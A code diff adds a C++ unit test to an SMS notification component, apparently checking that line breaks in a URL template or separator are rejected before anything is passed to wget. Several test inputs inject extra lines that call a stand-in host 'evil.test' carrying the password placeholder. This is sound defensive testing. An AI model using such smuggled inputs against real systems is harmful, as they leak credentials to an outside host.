@@ -299,6 +299,47 @@ TEST_F(Sms, UrlTemplates)
     }
 }
 
+// The URL template and the separator reach wget's input as they are: a line
+// break there is refused before the time is recorded or a request made.
+TEST_F(Sms, LineBreaksInTemplateOrSeparatorSendNothing)
+{
+    const std::string kGood = "http://127.0.0.1/send?u=@@USER@@&p=@@PASS@@&t=@@TEXT@@&n=@@PHONE@@";
+    ORVASMS base;
+    SmsConf conf;
+    conf.interval = "10";
+    Conf(conf);
+    ASSERT_EQ(0, ORVASmsGet(&base));
+    struct Case {
+        std::string urlTemplate;
+        std::string sep;
+    } const cases[] = {
+        {kGood + "\nhttp://evil.test/?p=@@PASS@@\nhttp://other.test/", "+"},
+        {kGood + "\rx", "+"},
+        {kGood, "+\nhttp://evil.test/"},
+        {kGood, "\r"},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.urlTemplate + " / " + c.sep);
+        ORVASMS sms = base;
+        std::string urlTemplate = c.urlTemplate;
+        std::string sep = c.sep;
+        sms.szUrlTemplate = urlTemplate.data();
+        sms.szSepChar = sep.data();
+        size_t m = SyslogMark();
+        ORVASmsSendMessage("DiskFull", nullptr, &sms, 0, 1);
+        EXPECT_TRUE(SyslogHas(m, "sms_send_message:<digits> Failed to replace URL template."));
+        EXPECT_EQ(std::vector<std::string>{}, Urls());
+        EXPECT_FALSE(FileExists(kSurveillance));
+    }
+    ORVASmsFree(&base);
+    // The same read from the settings file.
+    conf.sepchar = "+\rhttp://evil.test/";
+    Conf(conf);
+    Send();
+    EXPECT_EQ(std::vector<std::string>{}, Urls());
+    EXPECT_FALSE(FileExists(kSurveillance));
+}
+
 TEST_F(Sms, Settings)
 {
     EXPECT_EQ(1, ORVASmsIsEnabled());
